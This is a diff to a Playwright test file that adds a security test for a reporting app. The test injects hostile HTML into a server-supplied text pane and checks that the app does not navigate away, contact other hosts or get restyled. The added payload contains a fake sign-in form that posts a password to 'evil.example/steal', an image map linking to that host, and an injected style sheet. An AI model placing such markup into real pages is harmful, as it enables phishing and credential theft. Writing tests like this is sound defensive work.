@@ -1,8 +1,8 @@
 import { expect, test, type Locator, type Page } from '@playwright/test';
 import { BASE_URL } from './harness';
 import { RAN, hostileReplies, payloadTraces } from './hostile-road';
-import { openDeskFromMenu, openMenu, signIn, tapMenuEntry } from './road';
-import { desk } from './report-road';
+import { openDeskFromMenu, openMenu, signIn, signInToDesk, tapMenuEntry } from './road';
+import { alterReports, closeFullScreen, desk, fullDrawing, jumpTo, openFullScreen, report } from './report-road';
 import { STREAMS, listedStream, openStreamsTab } from './stream-road';
 
 // Addresses a hostile server or another user hands the app, opened by a finger: only a web page
@@ -152,3 +152,34 @@ for (const [kind, address] of Object.entries({ ...BAD, good: GOOD })) {
     expect(await payloadTraces(page)).toEqual([]);
   });
 }
+
+// A text pane of the server's with what else a page could be sent away or restyled by.
+const PANE =
+  '<p>Session ended</p><form action="https://evil.example/steal" method="post"><input name="pw" type="password"><button>Sign in</button></form>' +
+  '<img src="assets/images/vesk-logo.png" usemap="#m" width="120" height="80"><map name="m"><area shape="default" href="https://evil.example/area"></map>' +
+  '<p>Closing words</p><style>.report-page-title { color: rgb(255, 0, 0) !important }</style>';
+
+test("hostile markup: a text pane's form and image map take the app's page nowhere, its style sheet restyles nothing", async ({ page }) => {
+  const reached = await otherHosts(page);
+  await alterReports(page, (r) => {
+    for (const v of r.visualizerConfig?.visualizers ?? []) if (v.type === 'textPane') v.textPaneData = PANE;
+  });
+  await signInToDesk(page);
+  await jumpTo(page, 'About this desk');
+  await openFullScreen(page, 'About this desk');
+  const pane = fullDrawing(page);
+  await expect(pane.locator('p', { hasText: 'Closing words' })).toBeVisible();
+  const app = page.url();
+  await expect(report(page).locator('.report-page-title')).not.toHaveCSS('color', 'rgb(255, 0, 0)');
+
+  await pane.locator('img').tap();
+  await pane.locator('input').tap();
+  await page.keyboard.type('hunter2');
+  await page.keyboard.press('Enter');
+  await pane.locator('button').tap();
+  // Still the app: its report closes to the desk.
+  await closeFullScreen(page);
+  await expect(desk(page)).toBeVisible();
+  expect(page.url()).toBe(app);
+  expect(reached).toEqual([]);
+});
